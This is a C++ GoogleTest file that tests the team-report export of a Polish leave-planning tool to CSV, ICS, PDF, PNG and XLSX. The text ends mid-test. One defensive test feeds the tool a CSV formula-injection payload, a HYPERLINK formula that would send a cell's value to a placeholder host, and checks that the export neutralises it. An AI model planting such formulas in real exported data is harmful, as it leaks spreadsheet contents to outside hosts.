// wakanto-plan report: the team's plans gathered into .csv, .ics and pages.

#include <gtest/gtest.h>

#include <QGuiApplication>
#include <QImage>

#include <array>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <regex>
#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include "TempDir.h"
#include "ToolRun.h"
#include "uPageFiles.h"
#include "uYearPage.h"

namespace {

using TResult = TToolRun;

// The tool with Qt's page drawer, as its binary runs.
class TWithPageDrawer : public ::testing::Test {
protected:
    static TResult RunTool(const std::vector<std::string>& args, const std::string& input = "")
    {
        const TOffscreenPageDrawer drawer;
        // The leading :: is needed, because inside the class the name RunTool means this
        // two-argument method. Tests built on the fixture get the page drawer without asking for
        // it.
        return ::RunTool(args, input, nullptr, &drawer);
    }
};

std::string ReadFile(const std::string& path)
{
    // Opened as binary so that the \r\n line ends and the bytes at the start reach the comparison
    // unchanged. A file that cannot be opened reads as an empty text.
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

// The output of a shell command (python3 is Debian's, where its icalendar
// module is installed); nothing when it could not run.
std::optional<std::string> Output(const std::string& command)
{
    // The command goes through the shell, and callers put paths into it without quotes, so the
    // temporary folder's path must hold no spaces or shell characters.
    FILE* pipe = ::popen(command.c_str(), "r");
    if (pipe == nullptr) return std::nullopt;
    std::string out;
    std::array<char, 4096> buffer{};
    while (const std::size_t n = std::fread(buffer.data(), 1, buffer.size(), pipe)) out.append(buffer.data(), n);
    // The shell ends with a status other than 0 when the program is missing or fails, and that
    // becomes nothing, which lets a test skip itself. The pipe has been read to its end by then,
    // so the program is not cut off while writing.
    if (::pclose(pipe) != 0) return std::nullopt;
    return out;
}

// Three plans of 2027: on 14 July all three are away, on 15 and 16 July two.
class Report : public TWithPageDrawer {
protected:
    void SetUp() override
    {
        // Id, name, surname, days due, days carried over, chosen days, unchangeable days. The
        // semicolon in the second surname is there for the formats that separate or escape by it.
        const std::vector<std::vector<std::string>> plans = {
            {"0042", "Anna", "Kowalska", "26", "4", "07-05..07-16,12-22", "07-05"},
            {"0043", "Łukasz", "Nowak; Kos", "20", "0", "07-14..07-15", ""},
            {"0044", "Zofia", "Żak", "2", "0", "07-14,07-16,12-27", ""},
        };
        for (const auto& p : plans) {
            // With weekends and holidays free, a range such as 07-05..07-16 chooses its 10 working
            // days. The limit check is off because the third plan chooses 3 days out of 2.
            std::vector<std::string> args = {"new", Plan(p[0]), "--year", "2027", "--employee-id", p[0], "--name", p[1],
                                             "--surname", p[2], "--days-due", p[3], "--days-carried", p[4],
                                             "--chosen", p[5], "--free-weekends", "--polish-holidays",
                                             "--no-limit-check", "--password-stdin"};
            // The option is added only when there is something to mark, so no empty value is
            // passed.
            if (!p[6].empty()) args.insert(args.end(), {"--unchangeable", p[6]});
            const TResult made = RunTool(args, "tajne\n");
            ASSERT_EQ(made.Status, 0) << made.Err;
        }
    }
    std::string Plan(const std::string& id) const { return dir.File(id + ".kwgu"); }
    // The plan as if its employee had saved it `saves` times.
    void HandIn(const std::string& path, int saves) const
    {
        // The plan is decoded to its document, the save counter in it is changed, and the document
        // is encoded over the same file.
        const TResult decoded = RunTool({"decode", path, "--password-stdin"}, "tajne\n");
        ASSERT_EQ(decoded.Status, 0) << decoded.Err;
        std::string document = decoded.Out;
        const auto at = document.find("<CHECKSUM>0</CHECKSUM>");
        // The counter must still be 0, so this works once on a new plan; to hand in the same path
        // again, the plan has to be made anew first. A failed assertion here leaves HandIn() but
        // not the test that called it.
        ASSERT_NE(at, std::string::npos) << document;
        // 22 is the length of the text searched for: 10 for the opening tag, 1 for the figure and
        // 11 for the closing tag.
        document.replace(at, 22, "<CHECKSUM>" + std::to_string(saves) + "</CHECKSUM>");
        const TResult encoded = RunTool({"encode", "--force", path}, document);
        ASSERT_EQ(encoded.Status, 0) << encoded.Err;
    }
    std::vector<std::string> ReportArgs(const std::string& out, std::vector<std::string> extra = {}) const
    {
        // The order of the plans is the order of the rows and events expected in the tests. Extra
        // options go last.
        std::vector<std::string> args = {"report", Plan("0042"), Plan("0043"), Plan("0044"), "--out", dir.File(out)};
        args.insert(args.end(), extra.begin(), extra.end());
        return args;
    }
    // GoogleTest makes a new fixture for each test, so each one starts with its own folder and
    // fresh plans.
    TempDir dir;
};

}  // namespace

TEST_F(Report, CsvHasOneRowPerEmployee)
{
    HandIn(Plan("0043"), 3);
    const TResult r = RunTool(ReportArgs("team.csv"));
    ASSERT_EQ(r.Status, 0) << r.Err;
    // Anna's row: 10 working days in July and 22 December make 11 chosen, and 26 + 4 - 11 leaves
    // 19. Zofia's 2 - 3 gives -1, hence "tak" for over the limit. Ids carry an apostrophe in
    // front, and the surname with a semicolon is put in quotes.
    EXPECT_EQ(ReadFile(dir.File("team.csv")),
              "\xEF\xBB\xBFIdentyfikator;Imię;Nazwisko;Należny;Zaległy;Wybrane;Pozostało;Ponad limit;Okresy urlopu;"
              "Odpoczynek 14 dni;Zaległy do 30.09;Stan planu\r\n"
              "'0042;Anna;Kowalska;26;4;11;19;nie;05.07–16.07, 22.12;tak;tak;nie oddany\r\n"
              "'0043;Łukasz;\"Nowak; Kos\";20;0;2;18;nie;14.07–15.07;nie;tak;oddany\r\n"
              "'0044;Zofia;Żak;2;0;3;-1;tak;14.07, 16.07, 27.12;nie;tak;nie oddany\r\n");
    // Plans whose counter is still 0 are named on the standard output, and the status stays 0: a
    // plan not handed in is reported but kept.
    EXPECT_EQ(r.Out, Plan("0042") + ": employee 0042, not handed in: never saved by the employee\n" + Plan("0044") +
                         ": employee 0044, not handed in: never saved by the employee\n");
}

// Two working weeks before the year's end, with Christmas and the weekends
// around them, are a rest of 14 days, but too late for the days carried over.
TEST_F(Report, CsvMarksARestTakenAfterTheEndOfSeptember)
{
    ASSERT_EQ(RunTool({"new", Plan("0045"), "--year", "2027", "--employee-id", "0045", "--days-due", "26",
                       "--days-carried", "5", "--chosen", "12-20..12-31", "--free-weekends", "--polish-holidays",
                       "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    const TResult r = RunTool({"report", Plan("0045"), "--out", dir.File("late.csv")});
    ASSERT_EQ(r.Status, 0) << r.Err;
    const std::string csv = ReadFile(dir.File("late.csv"));
    // Monday 20 to Friday 31 December has 10 weekdays, less Christmas Eve 9, and 26 + 5 - 9 = 22.
    // With the weekend before, the rest runs from the 18th to the 31st, just 14 days.
    EXPECT_NE(csv.find("\r\n'0045;;;26;5;9;22;nie;20.12–31.12;tak;nie;nie oddany\r\n"), std::string::npos) << csv;
}

TEST_F(Report, NamesAndSkipsPlansOfAnotherYearOrUnreadable)
{
    ASSERT_EQ(RunTool({"new", dir.File("old.kwgu"), "--year", "2026", "--days-due", "26", "--password-stdin"}, "x\n")
                  .Status,
              0);
    std::ofstream(dir.File("junk.kwgu")) << "not a plan";
    // The two good plans stand around the three bad ones, so a bad plan must not end the reading
    // of those behind it.
    const TResult r = RunTool({"report", Plan("0042"), dir.File("old.kwgu"), dir.File("junk.kwgu"), dir.File("none.kwgu"),
                               Plan("0044"), "--out", dir.File("team.csv")});
    // Status 1 tells that something was left out, although the report has been written with the
    // remaining plans.
    EXPECT_EQ(r.Status, 1);
    EXPECT_EQ(r.Err, "wakanto-plan: " + dir.File("old.kwgu") + ": a plan for 2026, not 2027; left out\n" +
                         "wakanto-plan: " + dir.File("junk.kwgu") +
                         " is not a plan that can be opened: damaged or saved by another program; left out\n" +
                         "wakanto-plan: cannot read " + dir.File("none.kwgu") + ": No such file or directory; left out\n");
    const std::string csv = ReadFile(dir.File("team.csv"));
    EXPECT_NE(csv.find("0042;Anna"), std::string::npos);
    EXPECT_NE(csv.find("0044;Zofia"), std::string::npos);
    EXPECT_EQ(csv.find("0043"), std::string::npos);
}

TEST_F(Report, RefusesWhatItCannotDo)
{
    // Status 2 is for a command line that cannot be carried out, unlike the 1 for a refused or
    // incomplete report.
    const struct {
        std::vector<std::string> args;
        int status;
        std::string message;
    } cases[] = {
        {ReportArgs("team.txt"), 2, "cannot tell the format of " + dir.File("team.txt")},
        {{"report", "--out", dir.File("a.csv")}, 2, "missing PLAN"},
        {{"report", Plan("0042")}, 2, "missing --out"},
        {ReportArgs("team.csv", {"--max-away", "-1"}), 2, "--max-away must be a whole number"},
    };
    for (const auto& c : cases) {
        const TResult r = RunTool(c.args);
        EXPECT_EQ(r.Status, c.status) << c.message;
        EXPECT_NE(r.Err.find(c.message), std::string::npos) << r.Err;
    }
    // The first run makes the file, the second finds it there and is refused, and --force lets the
    // third replace it.
    ASSERT_EQ(RunTool(ReportArgs("team.csv")).Status, 0);
    EXPECT_EQ(RunTool(ReportArgs("team.csv")).Status, 1);
    EXPECT_EQ(RunTool(ReportArgs("team.csv", {"--force"})).Status, 0);
}

// A report is no plan: it is written whole or not at all, but another
// program's lock on the old report does not stop --force, and no safety copy
// of a plan is made for it.
TEST_F(Report, ReplacesAReportHeldByAnotherProgram)
{
    const std::string out = dir.File("team.csv");
    std::ofstream(out) << "old";
    // The lock belongs to this open descriptor, so it also stands against another open of the same
    // file within this process. The test can therefore play the other program itself.
    const int held = ::open(out.c_str(), O_RDONLY | O_CLOEXEC);
    ASSERT_TRUE(held >= 0 && ::flock(held, LOCK_EX | LOCK_NB) == 0);
    const TResult r = RunTool(ReportArgs("team.csv", {"--force"}));
    ::close(held);
    EXPECT_EQ(r.Status, 0) << r.Err;
    // Searching backwards from position 0 can match at the start alone, so this asks whether the
    // new report begins there. The old content was "old".
    EXPECT_EQ(ReadFile(out).rfind("\xEF\xBB\xBFIdentyfikator;", 0), 0u);
}

// The events as a calendar reads them; nothing when python3's icalendar
// module is not there.
std::optional<std::string> IcsEvents(const std::string& path)
{
    // The script stands in single quotes for the shell, so it may use none itself. The path
    // reaches it as sys.argv[1], and a missing module ends Python with an error status, which
    // Output() turns into nothing.
    return Output("/usr/bin/python3 -c '\n"
                  "import sys, icalendar\n"
                  "cal = icalendar.Calendar.from_ical(open(sys.argv[1], \"rb\").read())\n"
                  "print(cal[\"VERSION\"])\n"
                  "for e in cal.walk(\"VEVENT\"):\n"
                  "    print(e[\"UID\"], e[\"SEQUENCE\"], e.decoded(\"DTSTART\"), e.decoded(\"DTEND\"), e[\"SUMMARY\"],\n"
                  "          e.get(\"STATUS\", \"\"), sep=\"|\")\n"
                  "' " + path + " 2>&1");
}

TEST_F(Report, IcsHasOneAllDayEventPerPeriodWithStableUids)
{
    // One plan is handed in and two are not, so both outcomes show: its events carry 2 as their
    // sequence and no status, the others 0 and TENTATIVE.
    HandIn(Plan("0044"), 2);
    ASSERT_EQ(RunTool(ReportArgs("team.ics")).Status, 0);
    const auto events = IcsEvents(dir.File("team.ics"));
    if (!events) GTEST_SKIP() << "python3 with the icalendar module (python3-icalendar) is not available";
    // An all-day event ends on the day after its last one: 5 to 16 July has 17 July as DTEND. The
    // UID is built from the id, the year and the period's number within the plan.
    EXPECT_EQ(*events,
              "2.0\n"
              "urlop-0042-2027-1@wakanto|0|2027-07-05|2027-07-17|Urlop: Anna Kowalska|TENTATIVE\n"
              "urlop-0042-2027-2@wakanto|0|2027-12-22|2027-12-23|Urlop: Anna Kowalska|TENTATIVE\n"
              "urlop-0043-2027-1@wakanto|0|2027-07-14|2027-07-16|Urlop: Łukasz Nowak; Kos|TENTATIVE\n"
              "urlop-0044-2027-1@wakanto|2|2027-07-14|2027-07-15|Urlop: Zofia Żak|\n"
              "urlop-0044-2027-2@wakanto|2|2027-07-16|2027-07-17|Urlop: Zofia Żak|\n"
              "urlop-0044-2027-3@wakanto|2|2027-12-27|2027-12-28|Urlop: Zofia Żak|\n");
}

// A newer file imported over an older one: a moved period keeps its UID and
// comes later in the sequence, so a calendar replaces the event.
TEST_F(Report, IcsOfALaterSaveUpdatesTheSameEvents)
{
    HandIn(Plan("0043"), 1);
    ASSERT_EQ(RunTool({"report", Plan("0043"), "--out", dir.File("before.ics")}).Status, 0);
    // Made anew with --force because HandIn() needs a counter of 0. The period moves from July to
    // August but stays the plan's first, so its UID stays the same while the sequence goes from 1
    // to 2.
    ASSERT_EQ(RunTool({"new", Plan("0043"), "--force", "--year", "2027", "--employee-id", "0043", "--name", "Łukasz",
                       "--surname", "Nowak; Kos", "--days-due", "20", "--chosen", "08-02..08-06", "--free-weekends",
                       "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    HandIn(Plan("0043"), 2);
    ASSERT_EQ(RunTool({"report", Plan("0043"), "--out", dir.File("after.ics")}).Status, 0);
    const auto before = IcsEvents(dir.File("before.ics"));
    if (!before) GTEST_SKIP() << "python3 with the icalendar module (python3-icalendar) is not available";
    EXPECT_EQ(*before, "2.0\nurlop-0043-2027-1@wakanto|1|2027-07-14|2027-07-16|Urlop: Łukasz Nowak; Kos|\n");
    EXPECT_EQ(IcsEvents(dir.File("after.ics")),
              "2.0\nurlop-0043-2027-1@wakanto|2|2027-08-02|2027-08-07|Urlop: Łukasz Nowak; Kos|\n");
}

// A folder stands for its plans; whatever else lies there is named, and a
// link or a fifo under a plan's name is neither followed nor opened.
TEST_F(Report, AFolderGivesItsPlansAndNamesTheRest)
{
    HandIn(Plan("0043"), 4);
    std::ofstream(dir.File("passwords.csv")) << "x";
    std::filesystem::create_directory(dir.File("old"));
    // A good plan one folder down: its id must not turn up in the report, which shows that
    // subfolders are not searched.
    ASSERT_EQ(RunTool({"new", dir.File("old/0099.kwgu"), "--year", "2027", "--employee-id", "0099", "--days-due", "26",
                       "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    // The link has a plan's name and points to a good plan, so leaving it out can come only from
    // its being a link.
    std::filesystem::create_symlink(dir.File("old/0099.kwgu"), dir.File("0099.kwgu"));
    // Opening a fifo for reading waits for a writer, and there is none here; a tool that opened it
    // would hang the test.
    ASSERT_EQ(::mkfifo(dir.File("0100.kwgu").c_str(), 0600), 0);

    const TResult r = RunTool({"report", dir.Path().string(), "--out", dir.File("old/team.csv")});
    // The status comes from the two plans left out. Skipped files that are no plans do not count
    // against it, as the second run with status 0 shows.
    EXPECT_EQ(r.Status, 1);
    EXPECT_EQ(r.Err, "wakanto-plan: " + dir.Path().string() + ": not plans (.kwgu), skipped: old/, passwords.csv\n" +
                         "wakanto-plan: " + Plan("0099") +
                         " is a symbolic link; a plan in a folder is not followed anywhere else; left out\n" +
                         "wakanto-plan: " + Plan("0100") + " is not a regular file; left out\n");
    EXPECT_EQ(r.Out, Plan("0042") + ": employee 0042, not handed in: never saved by the employee\n" + Plan("0044") +
                         ": employee 0044, not handed in: never saved by the employee\n");
    const std::string csv = ReadFile(dir.File("old/team.csv"));
    EXPECT_NE(csv.find("\r\n'0042;Anna;"), std::string::npos) << csv;
    // Ties the end of Łukasz's row to the start of Zofia's, so it checks their order too. The
    // semicolon in front keeps "nie oddany" from matching.
    EXPECT_NE(csv.find(";oddany\r\n'0044;"), std::string::npos) << csv;
    EXPECT_EQ(csv.find("0099"), std::string::npos) << csv;

    // The subfolder now holds its plan and the report just written there. The report is named as
    // skipped, and the folder appears in the message with its closing slash, as it was given.
    const TResult sub = RunTool({"report", dir.File("old/"), "--out", dir.File("sub.csv")});
    EXPECT_EQ(sub.Status, 0) << sub.Err;
    EXPECT_EQ(sub.Err, "wakanto-plan: " + dir.File("old/") + ": not plans (.kwgu), skipped: team.csv\n");
}

TEST_F(Report, PdfPagesShowTheTeamAndTheConflictOnItsDay)
{
    // With at most 2 away allowed, 14 July with its 3 is the one conflict.
    ASSERT_EQ(RunTool(ReportArgs("team.pdf", {"--max-away", "2"})).Status, 0);
    const std::string pdf = dir.File("team.pdf");
    const auto info = Output("pdfinfo " + pdf);
    if (!info) GTEST_SKIP() << "pdfinfo (poppler-utils) is not available";
    // One page for each quarter of the year.
    EXPECT_NE(info->find("Pages:           4\n"), std::string::npos) << *info;
    EXPECT_TRUE(std::regex_search(*info, std::regex("Page size: +84[12](\\.[0-9]+)? x 595(\\.[0-9]+)? pts \\(A4\\)"))) << *info;

    // The third page holds July to September.
    const auto text = Output("pdftotext -layout -f 3 -l 3 " + pdf + " -");
    ASSERT_TRUE(text);
    for (const char* expected : {"Plan urlopów na rok 2027", "Lipiec", "Sierpień", "Wrzesień", "Anna Kowalska (0042)",
                                 "Łukasz Nowak; Kos (0043)", "Zofia Żak (0044)", "Nieobecnych",
                                 "nieobecnych więcej niż 2", "strona 3 z 4"})
        EXPECT_NE(text->find(expected), std::string::npos) << expected << "\n" << *text;

    // Word boxes in points; the page rendered at 72 dpi has one pixel a point.
    const auto boxes = Output("pdftotext -bbox -f 3 -l 3 " + pdf + " -");
    ASSERT_TRUE(boxes);
    struct TWord {
        double xMin, yMin, xMax, yMax;
        std::string text;
    };
    std::vector<TWord> words;
    // Each match gives the four edges of a word's box and its text. The raw string saves doubling
    // the backslashes and quotes.
    const std::regex word(R"re(<word xMin="([0-9.]+)" yMin="([0-9.]+)" xMax="([0-9.]+)" yMax="([0-9.]+)">([^<]*)</word>)re");
    for (auto it = std::sregex_iterator(boxes->begin(), boxes->end(), word); it != std::sregex_iterator(); ++it)
        words.push_back({std::stod((*it)[1]), std::stod((*it)[2]), std::stod((*it)[3]), std::stod((*it)[4]), (*it)[5]});
    const auto find = [&](const std::string& text) {
        return std::find_if(words.begin(), words.end(), [&](const TWord& w) { return w.text == text; });
    };
    const auto countLabel = find("Nieobecnych");
    ASSERT_NE(countLabel, words.end());
    // The middle of the label's height stands for the whole table row: a word belongs to the row
    // when its box crosses this line, and it is a count when it lies to the right of the label.
    const double rowY = (countLabel->yMin + countLabel->yMax) / 2;
    std::vector<TWord> counts;
    for (const TWord& w : words)
        if (w.yMin < rowY && w.yMax > rowY && w.xMin > countLabel->xMax) counts.push_back(w);
    // 14 July: 3; 15 and 16 July: 2; the other days of A's fortnight: 1.
    ASSERT_EQ(std::count_if(counts.begin(), counts.end(), [](const TWord& w) { return w.text == "3"; }), 1);
    // The assertion above has made sure that there is one such word, so the result of the search
    // can be read.
    const TWord three = *std::find_if(counts.begin(), counts.end(), [](const TWord& w) { return w.text == "3"; });
    const TWord two = *std::find_if(counts.begin(), counts.end(), [](const TWord& w) { return w.text == "2"; });
    const double x = (three.xMin + three.xMax) / 2;
    const auto july = find("Lipiec"), august = find("Sierpień");
    ASSERT_NE(july, words.end());
    ASSERT_NE(august, words.end());
    // The month headings stand side by side, so a count left of the August one belongs to July.
    EXPECT_LT(x, august->xMin);
    // Looks for a 14 whose box covers the middle of the count and lies above the row of counts,
    // which is the figure heading that column.
    const bool dayAbove = std::any_of(words.begin(), words.end(), [&](const TWord& w) {
        return w.text == "14" && w.xMin <= x && w.xMax >= x && w.yMax < countLabel->yMin;
    });
    EXPECT_TRUE(dayAbove) << "the count 3 stands under 14 July";

    // The picture is named after the given start of the name and the page number, hence page-3.png
    // below.
    ASSERT_TRUE(Output("pdftoppm -r 72 -f 3 -l 3 -png " + pdf + " " + dir.File("page")));
    const QImage page(QString::fromStdString(dir.File("page-3.png")));
    ASSERT_FALSE(page.isNull());
    // Reads the box with one pixel more on each side and asks that over half of it be red. The
    // figure itself is drawn on the colour and hides part of it, so asking for all pixels would
    // fail.
    const auto reddish = [&](const TWord& w) {
        int red = 0, all = 0;
        for (int py = int(w.yMin) - 1; py <= int(w.yMax) + 1; ++py)
            for (int px = int(w.xMin) - 1; px <= int(w.xMax) + 1; ++px, ++all) {
                const QColor c = page.pixelColor(px, py);
                if (c.red() > 180 && c.green() < 90 && c.blue() < 90) ++red;
            }
        return red * 2 > all;
    };
    EXPECT_TRUE(reddish(three)) << "14 July in the conflict colour";
    EXPECT_FALSE(reddish(two)) << "a day with two away is no conflict";
}

// Beside a name, what the labour code asks that the plan misses: Anna's
// fortnight with its weekends is a 16-day rest and her 4 carried-over days
// are chosen in July; Łukasz and Zofia rest at most 3 days in a row.
TEST_F(Report, TeamPagesMarkAPlanWithoutA14DayRest)
{
    ASSERT_EQ(RunTool(ReportArgs("team.pdf")).Status, 0);
    const auto text = Output("pdftotext -layout -f 3 -l 3 " + dir.File("team.pdf") + " -");
    if (!text) GTEST_SKIP() << "pdftotext (poppler-utils) is not available";
    const auto lineWith = [&](const std::string& what) {
        const std::size_t at = text->find(what);
        if (at == std::string::npos) return std::string();
        // When the text stands on the first line, rfind finds no line break, and npos + 1 wraps to
        // 0, the start of the text.
        const std::size_t start = text->rfind('\n', at) + 1;
        return text->substr(start, text->find('\n', at) - start);
    };
    EXPECT_EQ(lineWith("(0042)").find("<14"), std::string::npos) << *text;
    EXPECT_NE(lineWith("(0043)").find("<14"), std::string::npos) << *text;
    EXPECT_NE(lineWith("(0044)").find("<14"), std::string::npos) << *text;
    EXPECT_EQ(lineWith("(0042)").find("30.09"), std::string::npos) << *text;
    // The mark beside a name is short, so the page must also spell out what it stands for.
    EXPECT_NE(text->find("brak 14 kolejnych dni odpoczynku (art. 162 KP)"), std::string::npos) << *text;
}

// A long name with its id is wrapped or made smaller, never cut; a public
// holiday on a weekday (1 and 6 January 2027) is shaded, and the legend says so.
TEST_F(Report, TeamPagesKeepLongNamesWholeAndShadeWeekdayHolidays)
{
    ASSERT_EQ(RunTool({"new", Plan("0045"), "--year", "2027", "--employee-id", "KADRY-2027-0045", "--name", "Grażyna",
                       "--surname", "Szczęsna-Wiśniewska-Brzęczyszczykiewicz", "--days-due", "26", "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    ASSERT_EQ(RunTool({"report", Plan("0042"), Plan("0045"), "--out", dir.File("team.pdf")}).Status, 0);
    const auto text = Output("pdftotext -raw -f 1 -l 1 " + dir.File("team.pdf") + " -");
    if (!text) GTEST_SKIP() << "pdftotext (poppler-utils) is not available";
    // A wrapped name is spread over several lines; making one space of each stretch of white space
    // lets the id and the legend be found across line breaks.
    std::string joined = std::regex_replace(*text, std::regex("\\s+"), " ");
    EXPECT_NE(joined.find("Brzęczyszczykiewicz"), std::string::npos) << *text;
    EXPECT_NE(joined.find("KADRY‑2027‑0045"), std::string::npos) << *text;  // non-breaking hyphens
    // An ellipsis anywhere on the page would mean that a text was cut.
    EXPECT_EQ(joined.find("…"), std::string::npos) << *text;
    EXPECT_NE(joined.find("święto w dzień powszedni"), std::string::npos) << *text;

    ASSERT_EQ(RunTool({"report", Plan("0042"), "--out", dir.File("team.png")}).Status, 0);
    QImage png(QString::fromStdString(dir.File("team.png")));
    ASSERT_FALSE(png.isNull());
    // The day row of the first page: 1 January, a Friday and a holiday, is
    // shaded where 4 January, a plain Monday, is white.
    const auto dayCell = [&](int day) {
        // Millimetres of the page become pixels of the picture. The figures repeat the page's own
        // layout, so a change to its margins or columns has to be made here as well.
        const double mmToPx = png.width() / 297.0;
        // A column is 220 / 92, about 2.39 mm wide, and half a day less aims at its middle: for
        // day 4 that is 58 + 3.5 * 2.39, about 66.4 mm from the left edge.
        const double x = (8 + 50 + (day - 0.5) * ((297 - 16 - 50 - 11) / 92.0)) * mmToPx;
        return png.pixelColor(int(x), int((24 + 4 + 0.5) * mmToPx));  // above the figure
    };
    EXPECT_NE(dayCell(1), QColor(Qt::white)) << dayCell(1).name().toStdString();
    // 6 January is compared with 1 January and not with a fixed colour, so the shade can change as
    // long as both holidays share it.
    EXPECT_EQ(dayCell(6), dayCell(1)) << dayCell(6).name().toStdString();
    EXPECT_NE(dayCell(4), dayCell(1)) << dayCell(4).name().toStdString();
}

TEST_F(Report, SvgAndPngHoldAllPagesInOnePicture)
{
    ASSERT_EQ(RunTool(ReportArgs("team.svg", {"--max-away", "2"})).Status, 0);
    const std::string svg = ReadFile(dir.File("team.svg"));
    EXPECT_NE(svg.find("<svg"), std::string::npos);
    // The heading is found as plain text, so the drawing keeps its writing as text and not as
    // outlines.
    EXPECT_NE(svg.find("Plan urlopów na rok 2027"), std::string::npos);

    ASSERT_EQ(RunTool(ReportArgs("team.png")).Status, 0);
    const QImage png(QString::fromStdString(dir.File("team.png")));
    ASSERT_FALSE(png.isNull());
    // A4 landscape at 150 dpi, four pages under one another.
    EXPECT_EQ(png.width(), 1753);
    // 210 mm at 150 dots an inch is 1240.2 pixels, cut to 1240, so four pages are 4960 high.
    EXPECT_EQ(png.height(), 4 * 1240);
}

// The application lives as long as the tests, so that the drawer never makes
// one of its own that would outlive main.
int main(int argc, char** argv)
{
    // Has to be set before the application is made, because Qt chooses its platform while
    // constructing it. With "offscreen" no display is needed.
    qputenv("QT_QPA_PLATFORM", "offscreen");  // also when ctest lists the tests
    QGuiApplication application(argc, argv);
    ::testing::InitGoogleTest(&argc, argv);
    // The tests written below main run as well: they register themselves while the program starts,
    // before main is entered.
    return RUN_ALL_TESTS();
}

// The .csv as a spreadsheet opens it: ids keep their zeros, a lone one-day
// period is no date, and --max-away leaves each employee's share of the
// conflicts.
TEST_F(Report, CsvKeepsIdsPeriodsAndConflictsForASpreadsheet)
{
    ASSERT_EQ(RunTool({"new", Plan("0045"), "--year", "2027", "--employee-id", "0045", "--name", "Jan", "--days-due",
                       "26", "--chosen", "11-12", "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    // --max-away 1 adds a column. Conflicts are 14 July with 3 away, and the 15th and 16th with 2.
    const TResult r = RunTool({"report", Plan("0042"), Plan("0043"), Plan("0044"), Plan("0045"), "--out",
                               dir.File("team.csv"), "--max-away", "1"});
    ASSERT_EQ(r.Status, 0) << r.Err;
    // Anna is away on all three conflict days, Łukasz on the 14th and 15th, Zofia on the 14th and
    // 16th, Jan on none. Jan's single day is written 12.11–12.11, because 12.11 alone in a cell
    // could be taken for a date.
    EXPECT_EQ(ReadFile(dir.File("team.csv")),
              "\xEF\xBB\xBFIdentyfikator;Imię;Nazwisko;Należny;Zaległy;Wybrane;Pozostało;Ponad limit;Okresy urlopu;"
              "Odpoczynek 14 dni;Zaległy do 30.09;Dni ponad 1 nieobecnych;Stan planu\r\n"
              "'0042;Anna;Kowalska;26;4;11;19;nie;05.07–16.07, 22.12;tak;tak;3;nie oddany\r\n"
              "'0043;Łukasz;\"Nowak; Kos\";20;0;2;18;nie;14.07–15.07;nie;tak;2;nie oddany\r\n"
              "'0044;Zofia;Żak;2;0;3;-1;tak;14.07, 16.07, 27.12;nie;tak;2;nie oddany\r\n"
              "'0045;Jan;;26;0;1;25;nie;12.11–12.11;nie;tak;0;nie oddany\r\n");
}

// Texts from plans that a spreadsheet would run are written so that it
// shows them instead.
TEST_F(Report, CsvHoldsNoCellThatASpreadsheetRuns)
{
    // Begins with = and also holds quotes, so it needs both treatments: an apostrophe in front,
    // and the quotes doubled inside a quoted cell.
    const std::string id = "=HYPERLINK(\"http://example.invalid/?\"&A3,\"klik\")";
    ASSERT_EQ(RunTool({"new", dir.File("x.kwgu"), "--year", "2027", "--employee-id", id, "--name", "+Jan", "--surname",
                       "-Kos", "--comment", "x", "--days-due", "26", "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    // The remaining openings: an at sign in the id and a tab in the name. The first plan has the
    // plus and the minus.
    ASSERT_EQ(RunTool({"new", dir.File("y.kwgu"), "--year", "2027", "--employee-id", "@1", "--name", "\tA",
                       "--days-due", "26", "--password-stdin"},
                      "tajne\n")
                  .Status,
              0);
    const TResult r = RunTool({"report", dir.File("x.kwgu"), dir.File("y.kwgu"), "--out", dir.File("team.csv")});
    ASSERT_EQ(r.Status, 0) << r.Err;
    const std::string csv = ReadFile(dir.File("team.csv"));
    // The days due follow as a bare 26: the apostrophe goes before texts, while numbers stay
    // numbers.
    EXPECT_NE(csv.find("\r\n\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A3,\"\"klik\"\")\";'+Jan;'-Kos;26;"),
              std::string::npos)
        << csv;
    EXPECT_NE(csv.find("\r\n'@1;'\tA;;26;"), std::string::npos) << csv;
}

// A stray plan of another year, even named first, is the one left out.
TEST_F(Report, TheYearIsTheOneMostPlansShare)
{
    ASSERT_EQ(RunTool({"new", dir.File("stray.kwgu"), "--year", "2026", "--employee-id", "0099", "--days-due", "26",
                       "--password-stdin"},
                      "x\n")
                  .Status,
              0);
    // The odd plan comes first, so a tool that took its year from the first plan would leave out
    // the other three.
    const TResult r = RunTool({"report", dir.File("stray.kwgu"), Plan("0042"), Plan("0043"), Plan("0044"), "--out",
                               dir.File("team.csv")});
    EXPECT_EQ(r.Status, 1);
    EXPECT_EQ(r.Err, "wakanto-plan: " + dir.File("stray.kwgu") + ": a plan for 2026, not 2027; left out\n");
    const std::string csv = ReadFile(dir.File("team.csv"));
    for (const char* id : {"'0042;", "'0043;", "'0044;"}) EXPECT_NE(csv.find(id), std::string::npos) << id;
    EXPECT_EQ(csv.find("0099"), std::string::npos);

    // --year decides over the majority.
    const TResult asked = RunTool({"report", dir.File("stray.kwgu"), Plan("0042"), Plan("0043"), "--out",
                                   dir.File("old.csv"), "--year", "2026"});
    EXPECT_EQ(asked.Status, 1);
    EXPECT_EQ(asked.Err, "wakanto-plan: " + Plan("0042") + ": a plan for 2027, not 2026; left out\n" +
                             "wakanto-plan: " + Plan("0043") + ": a plan for 2027, not 2026; left out\n");
    EXPECT_NE(ReadFile(dir.File("old.csv")).find("\r\n'0099;"), std::string::npos);
}

// The workbook read back by a real reader: typed cells, frozen headers, the
// conflict filled red.
TEST_F(Report, XlsxHoldsTypedCellsFrozenHeadersAndRedConflicts)
{
    HandIn(Plan("0043"), 1);
    ASSERT_EQ(RunTool(ReportArgs("team.xlsx", {"--max-away", "2"})).Status, 0);
    // Prints types, number formats and fill colours along with the values, since the plain text of
    // a cell would not tell a number from a text that looks like one. Single quotes are avoided
    // because the shell needs them around the script.
    const auto read = Output(
        "/usr/bin/python3 -c '\n"
        "import sys, openpyxl\n"
        "wb = openpyxl.load_workbook(sys.argv[1])\n"
        "print(wb.sheetnames)\n"
